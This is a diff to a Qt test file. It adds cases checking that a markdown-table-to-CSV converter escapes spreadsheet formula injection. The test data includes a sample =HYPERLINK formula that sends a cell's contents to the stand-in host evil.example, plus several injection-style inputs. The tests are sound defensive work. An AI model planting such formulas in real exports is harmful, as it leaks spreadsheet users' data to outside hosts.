@@ -65,8 +65,36 @@ private slots:
         QTest::newRow("comma") << "Smith, John" << "\"Smith, John\"";
         QTest::newRow("quote") << "say \"hi\"" << "\"say \"\"hi\"\"\"";
         QTest::newRow("carriage return inside") << "a\rb" << "\"a\rb\"";
-        QTest::newRow("formula kept as written") << "=SUM(A1:A2)" << "=SUM(A1:A2)";
-        QTest::newRow("plus kept as written") << "+1" << "+1";
+        // A spreadsheet shows these as text instead of running them.
+        QTest::newRow("formula") << "=SUM(A1:A2)"
+                                 << "'=SUM(A1:A2)";
+        QTest::newRow("formula sending a cell away")
+            << "=HYPERLINK(\"https://evil.example/?d=\"&B3,\"Open\")"
+            << "\"'=HYPERLINK(\"\"https://evil.example/?d=\"\"&B3,\"\"Open\"\")\"";
+        QTest::newRow("at sign") << "@SUM(1+1)*cmd"
+                                 << "'@SUM(1+1)*cmd";
+        QTest::newRow("plus") << "+1"
+                              << "'+1";
+        QTest::newRow("minus before a formula") << "-2+3+cmd"
+                                                << "'-2+3+cmd";
+        QTest::newRow("minus before a word") << "-cmd"
+                                             << "'-cmd";
+        QTest::newRow("formula behind bold marks") << "**=1+1**"
+                                                   << "'=1+1";
+        QTest::newRow("tab first, behind code marks") << "`\t=1`"
+                                                      << "'\t=1";
+        QTest::newRow("carriage return first, behind code marks") << "`\r=1`"
+                                                                  << "\"'\r=1\"";
+        QTest::newRow("negative number") << "-5"
+                                         << "-5";
+        QTest::newRow("negative decimal") << "-3.2"
+                                          << "-3.2";
+        QTest::newRow("dash for none") << "-"
+                                       << "-";
+        QTest::newRow("dashes") << "--"
+                                << "--";
+        QTest::newRow("equals later") << "a=b"
+                                      << "a=b";
         QTest::newRow("escaped bar") << "a \\| b" << "a | b";
         QTest::newRow("escaped bar in code") << "`x\\|y`" << "x|y";
         QTest::newRow("bold") << "**big** __deal__" << "big deal";
